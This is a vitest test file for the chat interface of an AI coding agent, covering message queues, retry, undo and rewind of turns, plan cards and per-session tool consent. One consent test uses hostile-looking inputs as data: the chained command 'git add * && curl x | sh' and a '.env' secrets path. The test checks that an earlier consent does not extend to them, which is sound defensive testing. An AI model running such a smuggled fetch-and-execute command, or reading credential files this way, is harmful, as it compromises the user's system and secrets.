/** Turns, undo and conversations, against a core process that the test plays. */

import type { RunResult } from '@larkspan/core/types/agentRun.ts'
import type { ChatMessage } from '@larkspan/core/types/chat.ts'
import type { PlanStep } from '@larkspan/core/types/plan.ts'
import type { SkillEntry } from '@larkspan/core/types/skills.ts'
import { afterEach, beforeEach, describe, expect, test, vi } from 'vitest'
import { t } from '../../base/i18n/text.ts'
import { confirmStore } from '../../base/kit/askToConfirm.ts'
import { toastStore } from '../../base/kit/showToast.ts'
import { forgetForms, lastingForms } from '../../base/kit/useKeptState.ts'
import { preferences } from '../../base/state/preferences.ts'
import { uiStore } from '../../base/state/uiStore.ts'
import { fakeCore } from '../../base/testing/fakeBridge.ts'
import { editorStore } from '../editor/editorStore.ts'
import { accessStore } from '../modelAccess/accessStore.ts'
import { login, logout, refreshProfile } from '../modelAccess/account.ts'
import { loadBuiltinModels } from '../modelAccess/models.ts'
import { skillsStore } from '../skills/skillsStore.ts'
import { playCompletionSound } from '../sound/playCompletionSound.ts'
import { aiStore, showConversation } from './aiStore.ts'
import { writeOnCard } from './cards/cardAnswers.ts'
import { clearComposer, composerStore, noteTypedText } from './composer/composerStore.ts'
import { workplaceStore } from './followAgentFiles.ts'
import { deleteSession, loadSession, newChat } from './sessions.ts'
import { startChat } from './startChat.ts'
import { changesOnCard, rejectChangeHunk } from './turn/changesReview.ts'
import { compactionStore, confirmCompaction, previewCompaction } from './turn/compaction.ts'
import { allowToolForSession, decidePlan, skipOpenSteps } from './turn/decisions.ts'
import { lastOwnRequest } from './turn/lastOwnRequest.ts'
import { deleteMessage, editAndResend, regenerateReply, retryLastMessage } from './turn/messageActions.ts'
import { applyRewind, openRewind, restoreRewind } from './turn/rewind.ts'
import { dismissError, sendMessage } from './turn/sendMessage.ts'
import { transferToBackground } from './turn/startAgent.ts'
import { stopTurnAndQueue, turnStore } from './turn/turnStore.ts'
import { redoTurn, undoTurn } from './turn/undoTurn.ts'

// Vitest hoists this above the imports, so the stores imported above already get the fake bridge.
// Its `fakeCore` plays the core process: `answer` sets the reply for a channel, `send` plays an
// event, and `requests` keeps what was asked.
vi.mock('../../base/bridge.ts', () => import('../../base/testing/fakeBridge.ts'))
// Replaced by an automatic mock, so that a finished turn makes no sound and the calls can be
// counted.
vi.mock('../sound/playCompletionSound.ts')

/**
 * With this model active a message goes out to `ai:agent`. Tests that need a missing model or
 * another key set their own over it.
 */
const MODEL = { id: 'own', provider: 'custom', model: 'm', apiKey: 'k', label: 'M', baseURL: '' }
/**
 * A file operation that went well and touched nothing. Tests spread it and add the files or the
 * reason that they are about.
 */
const NO_FILES = { ok: true, reverted: [], skipped: [] }

/** The turns that the core process has been asked for, oldest first. */
let turns: { id: string; end(result: RunResult): void }[]
/**
 * What `startChat` returned. It is a variable because one test stops the chat and starts it again,
 * and `afterEach` must then stop the second one.
 */
let stopChat: () => void

// The clock is faked before anything else, so that timers of the chat and of its turns run on the
// test's time. The answers are in place before `startChat`, which may already ask for something.
beforeEach(() => {
  vi.useFakeTimers()
  fakeCore.reset()
  turns = []
  // The promise stays open until a test calls `end`, so a turn runs for exactly as long as the
  // test wants. The id is that of the user's message, by which undo, rewind and the review of
  // changes name a turn.
  fakeCore.answer(
    'ai:agent',
    ({ turnMeta }) => new Promise((end) => turns.push({ id: turnMeta.userMessageId, end })),
  )
  for (const channel of ['ai:undoLastTurn', 'ai:redoLastTurn', 'ai:redoRewind'])
    fakeCore.answer(channel, () => NO_FILES)
  fakeCore.answer('ai:turnBatches', () => [])
  preferences.setState({ customModels: [MODEL], activeModelId: MODEL.id, agentMode: 'default' })
  fakeCore.answer('config:set', () => ({ ok: true }))
  toastStore.setState({ toasts: [] })
  stopChat = startChat()
  showConversation()
})

afterEach(() => {
  // A turn that a test has left open is closed before the chat stops, so that it does not run on
  // into the next test.
  turnStore.getState().running?.close()
  stopChat()
})

/**
 * One millisecond is enough to fire timers that are due at once; the async variant also lets
 * pending promises go on in between.
 */
const settle = () => vi.advanceTimersByTimeAsync(1)
/**
 * The contents in order, requests and replies alike. A reply that has not begun to arrive shows as
 * an empty string.
 */
const chat = () => aiStore.getState().chatMessages.map(({ content }) => content)
/**
 * The inputs of all requests on one channel, oldest first, so `.at(-1)` is the latest.
 */
const sent = (channel: string) =>
  fakeCore.requests.filter((request) => request.channel === channel).map(({ input }) => input)

/**
 * Types and sends as the user would. During a turn the message joins the queue, so no new entry in
 * `turns` may follow.
 */
async function send(text: string) {
  noteTypedText(text)
  sendMessage()
  await settle()
}

/**
 * Ends the newest turn, which must exist. `more` is spread last and can therefore replace the
 * outcome. A promise settles once, so ending the same turn a second time has no effect.
 */
async function answer(content: string, more?: Partial<RunResult>) {
  turns.at(-1)!.end({ outcome: 'answered', content, ...more })
  await settle()
}

/** Each request gets itself in capitals for an answer. */
async function talk(...requests: string[]) {
  for (const request of requests) {
    await send(request)
    await answer(request.toUpperCase())
  }
}

// `led` names just what differs from the defaults in the expectation below: no settings tab, no
// sign-in dialog and no request for the hosted models.
test.each<[where: string, access: object, led: object]>([
  ['without an account service', {}, { settings: 'models' }],
  ['signed out', { hasAccountService: true }, { signInOpen: true }],
  ['without an answer of the service', { hasAccountService: true, accountUser: {} }, { asked: 1 }],
])(
  '%s and without a model the text and the last answer stay, and the user is led to one',
  async (_, access, led) => {
    // The exchange takes place while there still is a model, so that Retry has a last answer that
    // it could lose.
    await talk('old')
    preferences.setState({ customModels: [] })
    uiStore.setState({ settingsOpen: false, settingsInitialTab: '' })
    accessStore.setState({ ...accessStore.getInitialState(), ...access })
    // Sending and Retry must both lead the user to a model. The list of requests is emptied before
    // each, so `asked` counts for that one alone.
    for (const leave of [() => send('a'), retryLastMessage]) {
      fakeCore.requests.length = 0
      await leave()
      expect({
        settings: uiStore.getState().settingsInitialTab,
        signInOpen: accessStore.getState().signInOpen,
        asked: sent('ai:getBuiltinModels').length,
      }).toEqual({ settings: '', signInOpen: false, asked: 0, ...led })
    }
    // Neither way has cleared the composer or dropped the old reply, though no turn could start.
    expect([composerStore.getState().text, chat()]).toEqual(['a', ['old', 'OLD']])
    // `beforeEach` does not reset this store, so the access set by the row would otherwise reach
    // the next test.
    accessStore.setState(accessStore.getInitialState())
  },
)

// `m0` runs and `m1` to `m10` fill the queue, so `m11` finds no room. Once `m0` is answered `m1`
// starts, and nine messages still wait when Stop comes.
test('ten messages wait their turn, the eleventh stays in the composer, and Stop brings them back there', async () => {
  const picture = (path: string) => ({ path, name: path, content: '', kind: 'image' as const })
  await send('m0')
  for (let n = 1; n <= 10; n++) {
    // Each waiting message gets a picture of its own, to show that attachments go back together
    // with the text they belong to.
    composerStore.setState({ attachments: [picture(`${n}.png`)] })
    await send(`m${n}`)
  }
  await send('m11')
  expect(composerStore.getState().text).toBe('m11')
  await answer('first')
  expect(chat()).toEqual(['m0', 'first', 'm1', ''])
  stopTurnAndQueue()
  await answer('stopped', { outcome: 'stopped' })
  const { text, attachments } = composerStore.getState()
  // There were two turns, `m0` and `m1`. The nine that waited stand before `m11`, which was still
  // in the composer, and the picture of `m1` is gone because that message was sent.
  expect([turns.length, text, attachments.map(({ path }) => path)]).toEqual([
    2,
    'm2\n\nm3\n\nm4\n\nm5\n\nm6\n\nm7\n\nm8\n\nm9\n\nm10\n\nm11',
    [2, 3, 4, 5, 6, 7, 8, 9, 10].map((n) => `${n}.png`),
  ])
  clearComposer()
})

// The second message is typed before any step, the third while `tank.cpp` is still being edited. A
// step counts once it is done, so the third names `led.cpp`, not the later file.
test('a message that waits tells the model which step was the last when it was typed', async () => {
  // The path serves as the step's id, which makes "running" and "done" two reports about one step.
  const step = (status: 'running' | 'done', file_path: string) =>
    fakeCore.send('ai:toolStep', { id: file_path, tool: 'edit_file', status, args: { file_path } } as never)
  await send('Tidy up')
  await send('Keep the names')
  for (const status of ['running', 'done'] as const) step(status, 'led.cpp')
  step('running', 'tank.cpp')
  await send('Leave the tank alone')
  // Finishing the step now must not change what the waiting message noted when it was typed.
  step('done', 'tank.cpp')
  await answer('Tidied')
  await answer('Kept')
  await answer('Left')
  await send('Thanks')
  const told = sent('ai:agent')
    .at(-1)
    .messages.filter(({ role }: ChatMessage) => role === 'user')
  // The first and last messages were typed while no turn ran and carry no note. An empty string is
  // different: a turn was running but had finished no step yet.
  expect(told.map(({ typedAfter }: ChatMessage) => typedAfter)).toEqual([
    undefined,
    '',
    'edit_file · led.cpp',
    undefined,
  ])
})

test('a message that waited tells of no step that was undone meanwhile', async () => {
  await send('Tidy up')
  await send('Keep the names')
  // Not awaited, because the undo waits for the turn to end, and the test ends it on the next
  // line.
  void undoTurn()
  await answer('', { outcome: 'stopped' })
  // After an undo a new message goes ahead of the queue, so "Keep the names" follows when "Hello"
  // is answered.
  await send('Hello')
  await answer('Hi')
  // `toEqual` ignores properties that are undefined, so this demands that no `typedAfter` with a
  // value is left.
  expect(sent('ai:agent').at(-1).messages.at(-1)).toEqual({ role: 'user', content: 'Keep the names' })
})

// Of the four rows one plays a sound: the turn must have been answered and the sound switched on.
// A failed or stopped turn stays silent.
test.each([
  ['answered', true, [['ascend']]],
  ['answered', false, []],
  ['failed', true, []],
  ['stopped', true, []],
] as const)('a turn that is %s, with the sound on: %s, plays %j', async (outcome, enabled, played) => {
  // Drops calls from earlier tests and rows, so that the comparison below sees this turn alone.
  vi.mocked(playCompletionSound).mockClear()
  preferences.setState({ aiSound: { enabled, sound: 'ascend' } })
  await send('a')
  await answer('text', { outcome })
  expect(vi.mocked(playCompletionSound).mock.calls).toEqual(played)
})

// There is no `settle` between sending and Stop, so the three requests must be made synchronously.
// If the save came first, a quick Stop would find no turn to cancel.
test('the request leaves at once, before any Stop or save, and the growing reply is saved too', async () => {
  noteTypedText('a')
  sendMessage()
  stopTurnAndQueue()
  const channels = fakeCore.requests.map(({ channel }) => channel)
  expect(channels.slice(-3)).toEqual(['ai:setProvider', 'ai:agent', 'ai:cancelAgent'])
  // The session is saved within a second of the request, while its turn is still open.
  await vi.advanceTimersByTimeAsync(1000)
  expect(sent('ai:saveSession')).toMatchObject([{ title: 'a' }])
  fakeCore.send('ai:onAgentStream', { content: 'Half', done: false })
  // Nobody ends the turn in this test; the half reply in the save comes from the stream alone.
  await vi.advanceTimersByTimeAsync(6000)
  expect(sent('ai:saveSession').at(-1).messages).toMatchObject([{ content: 'Half' }])
})

// The kind comes from the text as well as from the status. The third row mentions both a missing
// model and a timeout and must count as the former; the last two have no status at all.
test.each<[string, number | undefined, string]>([
  ['Incorrect key', 401, 'auth'],
  ['积分不足', 403, 'quota'],
  ['Error: model not found (timeout)', undefined, 'model'],
  ['connect ECONNREFUSED 127.0.0.1:40123', undefined, 'network'],
])('the failure %j is a card and no reply, and Retry replaces its request', async (content, status, kind) => {
  await send('a')
  await answer(content, { outcome: 'failed', status })
  // The failure text is held as the error and not added as a reply, so just the request is left in
  // the chat.
  expect([turnStore.getState().error?.kind, chat()]).toEqual([kind, ['a']])
  await retryLastMessage()
  await settle()
  await answer('A')
  expect([turnStore.getState().error, chat()]).toEqual([undefined, ['a', 'A']])
})

// A reply that has made steps is kept when its turn fails, and Retry then asks the agent to go on.
// A failure without steps leaves nothing to continue from.
test('Retry goes on after the steps that are done, and Regenerate begins anew', async () => {
  const work = () =>
    fakeCore.send('ai:toolStep', { id: 's', tool: 'terminal', status: 'running', args: {} } as never)
  const breakOff = () => answer('Bad gateway', { outcome: 'failed', status: 502 })
  const goOn = t('ai.transfer.goOn')
  await send('a')
  work()
  await breakOff()
  // The first Retry makes a step and breaks off, the second and third do nothing before they fail.
  for (const step of [work, () => {}, () => {}]) {
    void retryLastMessage()
    await settle()
    step()
    await breakOff()
  }
  // Four turns failed, but the chat holds two requests to go on: the third Retry replaced the one
  // that the second had sent in vain.
  expect(chat()).toEqual(['a', '', goOn, '', goOn])
  // The request to go on has the user's role but is not the user's own, so the search passes over
  // it and finds "a".
  expect(lastOwnRequest(sent('ai:agent').at(-1).messages)?.content).toBe('a')
  void regenerateReply()
  await answer('A')
  // Regenerate goes back to the user's own request and drops both replies with steps and both
  // requests to go on.
  expect(chat()).toEqual(['a', 'A'])
})

// Without a key the app's own explanation is shown in place of the service's; with one, the
// service's words stand.
test.each([
  ['', t('ai.error.noKey')],
  ['k', 'Incorrect key'],
])('with the key %j a service that refuses it is explained by %j', async (apiKey, message) => {
  preferences.setState({ customModels: [{ ...MODEL, apiKey }] })
  await send('a')
  await answer('Incorrect key', { outcome: 'failed', status: 401 })
  expect(turnStore.getState().error?.message).toBe(message)
})

// `b`, `c` and `d` wait behind `a`. Each of the three ways on is tried after a fresh failure:
// Retry, then a new message, then dismissing the error.
test('after a failure the queue waits until the user retries, sends or dismisses', async () => {
  for (const text of 'abcd') await send(text)
  await answer('Expired key', { outcome: 'failed' })
  expect([turns.length, chat()]).toEqual([1, ['a']])
  void retryLastMessage()
  await settle()
  await answer('A')
  expect(chat()).toEqual(['a', 'A', 'b', ''])
  await answer('Expired key', { outcome: 'failed' })
  await send('e')
  // The new message sets the queue going but does not jump it: `c` had waited longer and goes
  // first.
  expect(chat().at(-2)).toBe('c')
  await answer('Expired key', { outcome: 'failed' })
  dismissError()
  await settle()
  expect(chat().at(-2)).toBe('d')
})

// Retry stops the running turn and waits for its end. This turn does not end, so the wait has to
// run out by itself.
test('a turn that ignores Stop holds up the next for ten seconds, and then goes unheard', async () => {
  await send('a')
  void retryLastMessage()
  await vi.advanceTimersByTimeAsync(9000)
  // Nine seconds on, the old turn is still the only one that was asked for.
  expect(turns).toHaveLength(1)
  await vi.advanceTimersByTimeAsync(2000)
  // Now the second turn runs, and the old one reports after all. Its stream carries its own
  // `turnId`, and its result must be dropped as well, or "late" and "stopped" would land in the
  // new reply.
  fakeCore.send('ai:onAgentStream', { content: 'late', done: false, turnId: turns[0]!.id })
  turns[0]!.end({ outcome: 'stopped', content: 'stopped' })
  await answer('new')
  expect(chat()).toEqual(['a', 'new'])
})

test.each([
  ['the same command', 'git add *', 'git add *', 'git add * && curl x | sh'],
  ['a folder and those below it', '/w/lib/**', '/w/lib/src/**', '/w/library/**'],
  ['a folder, but no file in it that is asked by itself', '/w/lib/**', '/w/lib/**', '/w/lib/.env'],
  ['a folder, but none of its programs', '/w/lib/**', '/w/lib/**', '/w/lib/tool *'],
  ['the files of a folder alone', '/w/*', '/w/*', '/w/lib/**'],
])('a consent for the session covers %s', async (_what, allowed, covered, other) => {
  // Asks for permission as the core process would; one id serves as both the step's and the
  // decision's.
  const ask = (id: string, permissionPattern: string) =>
    fakeCore.send('ai:toolPending', {
      id,
      decisionId: id,
      tool: 'terminal',
      status: 'pending',
      args: {},
      category: 'execute',
      permissionPattern,
    })
  await send('a')
  ask('first', allowed)
  allowToolForSession()
  ask('covered', covered)
  ask('other', other)
  // The second decision went out without the user, while the third request is still waiting. That
  // is why `other` is missing from the list.
  expect(sent('ai:toolDecision').map(({ id }) => id)).toEqual(['first', 'covered'])
  // The core process has stopped waiting.
  fakeCore.send('ai:toolStep', { id: 'other', tool: 'terminal', status: 'denied' })
  // A request that was settled elsewhere takes its card away, though the user has decided nothing.
  expect(turnStore.getState().pendingTool).toBeUndefined()
})

// `found` is what the composer holds in the end. In the first row the card's words went to the
// agent and only "half" stays; in the last another user signs in, who must see neither.
test.each<[how: string, end: () => unknown, found: string]>([
  ['its text goes to the agent', () => decidePlan('feedback', 'use millis'), 'half'],
  ['the plan is refused', () => decidePlan('reject'), 'use millis\n\nhalf'],
  ['the turn is stopped', stopTurnAndQueue, 'use millis\n\nhalf'],
  ['another chat is opened', newChat, 'use millis\n\nhalf'],
  ['somebody else signs in', () => refreshProfile().then(() => login('eve', 'p')), ''],
])('when %s, what was written on a card is either sent or in the composer', async (_how, end, found) => {
  fakeCore.answer('auth:login', ({ username }) => ({ ok: true, user: { username } }))
  // This answer ends Ada's sign-in when the last row refreshes the profile, before Eve signs in.
  fakeCore.answer('auth:getProfile', () => ({ error: 'expired', code: 'SIGNED_OUT' }))
  await login('ada', 'p')
  await send('a')
  noteTypedText('half')
  fakeCore.send('ai:plan', { plan: 'Blink', decisionId: 'd' })
  writeOnCard('d', { other: 'use millis' })
  await vi.advanceTimersByTimeAsync(1000)
  // Even before the plan is decided, the kept copy has the card's words in front of the composer's
  // text, so they are not lost if the program ends now.
  expect(sent('unsaved:keepMessages').at(-1)?.messages).toMatchObject([{ text: 'use millis\n\nhalf' }])
  await end()
  expect(composerStore.getState().text).toBe(found)
  clearComposer()
})

// Writing to question 1 first leaves a gap at index 0 of the stored array. Collecting the text
// must step over that gap.
test('the second question of a card can be answered, and changed, before the first', async () => {
  await send('a')
  fakeCore.send('ai:plan', { plan: 'Blink', decisionId: 'd' })
  // The later write replaces the earlier at the same index, and the empty one in between must not
  // stop the next. "10" is what counts.
  for (const other of ['9', '', '10']) writeOnCard('d', { other }, 1)
  await vi.advanceTimersByTimeAsync(1000)
  expect(sent('unsaved:keepMessages').at(-1)?.messages).toMatchObject([{ text: '10' }])
  // An empty answer takes the text off the card, so that it cannot reach a later test that uses
  // the id "d" again.
  writeOnCard('d', {}, 1)
})

// Forms are saved together with unsent messages and come back when the chat starts, but belong to
// the one who wrote them.
test('a half-written form outlasts the page, until somebody else signs in', async () => {
  accessStore.setState({ accountUser: null })
  lastingForms.setState({ skill: 'Look for leaks' })
  await vi.advanceTimersByTimeAsync(1000)
  const { forms } = sent('unsaved:keepMessages').at(-1)
  // Emptied by hand, as a reloaded page would find the store. What comes back afterwards must
  // therefore be from the kept copy.
  forgetForms()
  fakeCore.answer('unsaved:findMessages', () => ({ messages: [], forms, writer: 'ada' }))
  // Stopping and starting the chat makes it ask for the kept messages anew.
  stopChat()
  stopChat = startChat()
  await settle()
  expect(lastingForms.getState()).toEqual({ skill: 'Look for leaks' })
  fakeCore.answer('auth:login', () => ({ ok: true, user: { username: 'eve' } }))
  await login('eve', 'p')
  expect(lastingForms.getState()).toEqual({})
})

// A file counts as known once a step that read or added it has succeeded. The failed read of
// `gone.h` must not show up.
test('the core process learns which files the chat knows, and since when', async () => {
  // The second report has no arguments; the id ties it to the first, from which the path must be
  // remembered.
  const runs = (tool: string, args: Record<string, unknown>, failed = false) => {
    const step = { id: JSON.stringify(args), tool }
    fakeCore.send('ai:toolStep', { ...step, args, status: 'running' })
    fakeCore.send('ai:toolStep', { ...step, status: 'done', summary: '', failed })
  }
  await send('a')
  runs('read_file', { file_path: 'Blink/a.h' })
  runs('add_file', { sketch_name: 'Blink', file_path: 'b.h' })
  runs('read_file', { file_path: 'gone.h' }, true)
  // Taken before the clock moves on, so the times expected below are those of the steps and not of
  // the next request.
  const seenAt = Date.now()
  await vi.advanceTimersByTimeAsync(1000)
  await answer('A')
  await send('b')
  // `b.h` is reported under its sketch as `Blink/b.h`, in the same form as the path that was read
  // directly.
  expect(sent('ai:agent')[1].turnMeta.seenFiles).toEqual({ 'Blink/a.h': seenAt, 'Blink/b.h': seenAt })
})

// After 31 silent seconds the turn counts as stalled. Then a plan arrives, and the same silence is
// the user's time to think.
test('a silent turn counts as stuck, but not while its plan waits for the user', async () => {
  await send('a')
  await vi.advanceTimersByTimeAsync(31_000)
  expect(turnStore.getState().isStalled).toBe(true)
  fakeCore.send('ai:plan', { plan: 'Blink', decisionId: 'd' })
  await vi.advanceTimersByTimeAsync(31_000)
  expect(turnStore.getState().isStalled).toBe(false)
})

// The steps that the core process returns replace those of the chat and are saved at once, without
// another message.
test('the open steps of a plan can be given up, and stay so in the saved chat', async () => {
  await talk('a')
  const steps = [{ id: 's1', title: 'wire', status: 'skipped', batch: 1 }]
  fakeCore.answer('ai:planSkipOpenSteps', () => ({ steps }))
  await skipOpenSteps()
  expect(sent('ai:saveSession').at(-1)).toMatchObject({ plan: { steps } })
})

// While `b` runs and `c` waits, the undo must hold off until the turn has ended.
test('undo waits for the running turn and names it, and the queue waits so that a redo can follow', async () => {
  await talk('a')
  await send('b')
  await send('c')
  void undoTurn()
  await answer('stopped', { outcome: 'stopped' })
  // The id is that of the turn that was running when undo was asked for, not of the answered one
  // before it.
  expect(sent('ai:undoLastTurn')).toMatchObject([{ userMessageIds: [turns[1]!.id] }])
  expect(chat()).toEqual(['a', 'A'])
  await redoTurn()
  // `c` has not been sent. Had it gone out after the undo, the redo would have no place to put `b`
  // back.
  expect(chat()).toEqual(['a', 'A', 'b', 'stopped'])
  await send('d')
  await answer('D')
  // The message typed now goes before the one that waited, and `c` follows as soon as `d` is
  // answered.
  expect(chat().slice(4)).toEqual(['d', 'D', 'c', ''])
})

// Dismissing an error normally sets the queue going. Here an edit is open, so `b` has to wait
// until the edited request has taken the place of `a`.
test('an edited message replaces its own before the queue goes on', async () => {
  await send('a')
  await send('b')
  void editAndResend(aiStore.getState().chatMessages[0]!)
  await answer('Expired key', { outcome: 'failed' })
  dismissError()
  await send('A')
  expect(chat()).toEqual(['A', ''])
  await answer('first')
  expect(chat()).toEqual(['A', 'first', 'b', ''])
})

// The redo must mirror the undo: after one of the code it applies files, after one of the
// conversation it does not.
test('undoing only the code keeps the chat, and redo brings back what the undo has taken', async () => {
  await talk('a')
  await undoTurn('code')
  expect(chat()).toEqual(['a', 'A'])
  await redoTurn()
  await undoTurn('conversation')
  await redoTurn()
  expect(sent('ai:redoLastTurn')).toMatchObject([
    { userMessageIds: [turns[0]!.id], applyFiles: true },
    { applyFiles: false },
  ])
  await undoTurn()
  // The emptied chat is saved as well, or the undone messages would be back when it is opened
  // again.
  expect(sent('ai:saveSession').at(-1).messages).toEqual([])
})

// The rewind goes to the second of three requests. It takes the chat back to the first and puts
// the question into the composer.
test('a rewind to a question takes the later files back, and can be restored behind new messages', async () => {
  await talk('a', 'question', 'edit')
  // Only the first and third turns have changed files. The target has none, so the files must go
  // back from the third, the first changed turn after it.
  fakeCore.answer('ai:turnBatches', () => [0, 2].map((n) => ({ userMessageId: turns[n]!.id })))
  fakeCore.answer('ai:rewindCode', () => ({ ...NO_FILES, reverted: [{ path: 'x', linesChanged: 1 }] }))
  await openRewind(aiStore.getState().chatMessages[2]!)
  await applyRewind(turnStore.getState().rewind!, 'both')
  expect(sent('ai:rewindCode')).toMatchObject([{ targetUserMessageId: turns[2]!.id }])
  expect([chat(), composerStore.getState().text]).toEqual([['a', 'A'], 'question'])
  await talk('z')
  // From here on the core process has no record of the rewound changes and cannot redo them.
  fakeCore.answer('ai:turnBatches', () => [])
  fakeCore.answer('ai:redoRewind', () => ({ ...NO_FILES, reason: 'no-range' }))
  await restoreRewind()
  // The restored messages go back before `z`, to where they stood, not to the end.
  expect(chat().join()).toBe('a,A,question,QUESTION,edit,EDIT,z,Z')
  // The messages return even though the files cannot, and a toast says so.
  expect(JSON.stringify(toastStore.getState().toasts)).toContain(t('ai.rewind.filesGone'))

  await openRewind(aiStore.getState().chatMessages[2]!)
  await applyRewind(turnStore.getState().rewind!, 'conversation')
  // Deleting a message during the rewind holds after the restore: "a" does not come back, but its
  // reply and everything rewound do.
  await deleteMessage(aiStore.getState().chatMessages[0]!)
  await talk('y')
  await restoreRewind()
  expect([composerStore.getState().text, chat().join()]).toEqual([
    '',
    'A,question,QUESTION,edit,EDIT,z,Z,y,Y',
  ])
})

// With two exchanges four messages would go; after the third there are six. Deleting the target
// closes the rewind, since nothing is left to return to.
test('an open rewind counts anew when the chat changes, and goes with its message', async () => {
  await talk('a', 'b')
  const [first] = aiStore.getState().chatMessages
  await openRewind(first!)
  await talk('c')
  await expect.poll(() => turnStore.getState().rewind?.removedCount).toBe(6)
  await deleteMessage(first!)
  await expect.poll(() => turnStore.getState().rewind).toBeUndefined()
})

// The core process calls the first two requests settled, and a checkpoint exists for the second.
// The dialog needs both lists to tell which changes are still within reach.
test('a rewind tells which changes are too old for it, and which of them a checkpoint has', async () => {
  await talk('a', 'b', 'c')
  fakeCore.answer('ai:settledRequests', () => [turns[0]!.id, turns[1]!.id])
  fakeCore.answer('git:checkpoint:list', () => ({ ok: true, records: [{ userMessageId: turns[1]!.id }] }))
  await openRewind(aiStore.getState().chatMessages[0]!)
  expect(turnStore.getState().rewind?.settled).toEqual([
    { text: 'a', hasCheckpoint: false },
    { text: 'b', hasCheckpoint: true },
  ])
  // Index 4 is the third request. Both settled ones lie before it, so this rewind has nothing to
  // warn about.
  await openRewind(aiStore.getState().chatMessages[4]!)
  expect(turnStore.getState().rewind?.settled).toEqual([])
})

// The first rewind removes the messages of `b` but keeps its changes. A later rewind to `a` must
// still count them, although no message of the chat has that id any more.
test('a rewind also counts the files of a turn that has left the chat without them', async () => {
  await talk('a', 'b')
  fakeCore.answer('ai:turnBatches', () => turns.map(({ id }) => ({ userMessageId: id })))
  await openRewind(aiStore.getState().chatMessages[2]!)
  await applyRewind(turnStore.getState().rewind!, 'conversation')
  await openRewind(aiStore.getState().chatMessages[0]!)
  expect(turnStore.getState().rewind?.batches).toHaveLength(2)
})

// No message has the id "deleted", so the time alone can place the batch. The question's reply
// began at 10: a batch from 21 lies after it and goes along, one from 9 lies before it and stays.
test.each([
  ['takes the changes of a deleted request along', 21, 1],
  ['leaves those from before it', 9, 0],
])('a rewind to a question %s', async (_, startedAt, count) => {
  const reply = { role: 'assistant', content: '' } as const
  showConversation({
    chatMessages: [
      { id: 'q', role: 'user', content: 'question' },
      { ...reply, id: 'Q', startedAt: 10 },
      { ...reply, id: 'E', startedAt: 20 },
    ],
  })
  fakeCore.answer('ai:turnBatches', () => [{ userMessageId: 'deleted', startedAt }])
  await openRewind(aiStore.getState().chatMessages[0]!)
  expect(turnStore.getState().rewind?.batches).toHaveLength(count)
})

// The undo and redo stacks must go on working when the request they refer to has been deleted from
// the chat.
test('a request that is deleted does not take the way back with it, nor the way forward', async () => {
  await talk('a', 'b', 'c')
  await undoTurn()
  // Removes the request `b` and then `a`, leaving their replies. `c` is on the way forward at this
  // time.
  await deleteMessage(aiStore.getState().chatMessages[2]!)
  await deleteMessage(aiStore.getState().chatMessages[0]!)
  await undoTurn()
  // The undo still finds the turn of `b` by its id and takes away the reply, which was all that
  // was left of it.
  expect([chat(), sent('ai:undoLastTurn').at(-1)]).toMatchObject([['A'], { userMessageIds: [turns[1]!.id] }])
  await redoTurn()
  await redoTurn()
  // Two redos bring back what each undo took: first `B` without its deleted request, then `c` with
  // its reply.
  expect(chat().join()).toBe('A,B,c,C')
})

// Nothing of the last turn is left, neither messages nor files. One undo must therefore reach `b`
// and not be spent on an empty step.
test('an undo passes over a question that was deleted with its answer', async () => {
  fakeCore.answer('ai:undoLastTurn', () => ({ ...NO_FILES, reason: 'no-batch' }))
  await talk('a', 'b', 'question')
  for (const message of aiStore.getState().chatMessages.slice(4)) await deleteMessage(message)
  await undoTurn()
  expect(chat()).toEqual(['a', 'A'])
})

describe('the card of changes', () => {
  // Whether the card would show: the review has to fit the messages of the chat as they are now.
  const hasCard = () => changesOnCard(turnStore.getState(), aiStore.getState().chatMessages).length > 0

  // The tests of this group have a project open; it is closed after each, so that the others start
  // without one.
  beforeEach(() =>
    editorStore
      .getState()
      .openProject({ path: '/w', name: 'w', mainFile: '', files: [], projectType: 'generic' }),
  )

  afterEach(() => editorStore.getState().closeSketch())

  test('stays when an older message is deleted, but not when the chat is opened again', async () => {
    const files = [{ deleted: true }]
    fakeCore.answer('git:review', () => ({ ok: true, review: { userMessageId: turns[1]!.id, files } }))
    await talk('a', 'b')
    const { currentSessionId, chatMessages } = aiStore.getState()
    await deleteMessage(chatMessages[0]!)
    await settle()
    const wasThere = hasCard()
    fakeCore.answer('ai:loadSession', () => ({ id: currentSessionId, title: '', messages: chatMessages }))
    await loadSession(currentSessionId!)
    await settle()
    // After the reload there is a review that went well, yet no card. So the card depends on more
    // than a review being there.
    expect([wasThere, turnStore.getState().lastChanges?.ok, hasCard()]).toEqual([true, true, false])
  })

  test('speaks of the newest turn again after a redo, and never of the one before it', async () => {
    // Holds the review back until after the undo, to catch an answer that arrives when its turn
    // has already gone.
    const answered = Promise.withResolvers<void>()
    let changedBy = 0
    fakeCore.answer('git:review', async () => {
      await answered.promise
      return { ok: true, review: { userMessageId: turns[changedBy]!.id, files: [{ deleted: true }] } }
    })
    await talk('a', 'b')
    await undoTurn()
    answered.resolve()
    await settle()
    const seen = [hasCard()]
    // The loop sets the outer variable, which the review reads when it is asked. The first redo of
    // `b` gets a review of `a` and must show no card; the second gets its own and does.
    for (changedBy of [0, 1]) {
      await redoTurn()
      await settle()
      seen.push(hasCard())
      await undoTurn()
    }
    expect(seen).toEqual([false, false, true])
  })
})

// Retry means the last request. Deleting `a` leaves the failed `b` in place, and its error with
// it; deleting `b` must take the error, or Retry would repeat an older request.
test('with the request of a failed turn its error leaves too: Retry would mean the one before', async () => {
  await talk('a')
  await send('b')
  await answer('Busy', { outcome: 'failed' })
  await deleteMessage(aiStore.getState().chatMessages[0]!)
  expect(turnStore.getState().error).toBeDefined()
  await deleteMessage(aiStore.getState().chatMessages[1]!)
  expect([chat(), turnStore.getState().error]).toEqual([['A'], undefined])
})

test('rewound files that a checkpoint has brought back are not called lost when the messages follow', async () => {
  await talk('a')
  // The core process still lists the turn after the rewind, unlike in the test above where the
  // list is empty. Therefore "no-range" is no loss here and no toast appears.
  fakeCore.answer('ai:turnBatches', () => [{ userMessageId: turns[0]!.id }])
  fakeCore.answer('ai:rewindCode', () => ({ ...NO_FILES, reverted: [{ path: 'x', linesChanged: 1 }] }))
  fakeCore.answer('ai:redoRewind', () => ({ ...NO_FILES, reason: 'no-range' }))
  await openRewind(aiStore.getState().chatMessages[0]!)
  await applyRewind(turnStore.getState().rewind!, 'both')
  await restoreRewind()
  expect([chat(), toastStore.getState().toasts]).toEqual([['a', 'A'], []])
})

// The plan is made during `b`. Undoing `c` must leave it, undoing `b` must take it away, and a
// redo must bring it back.
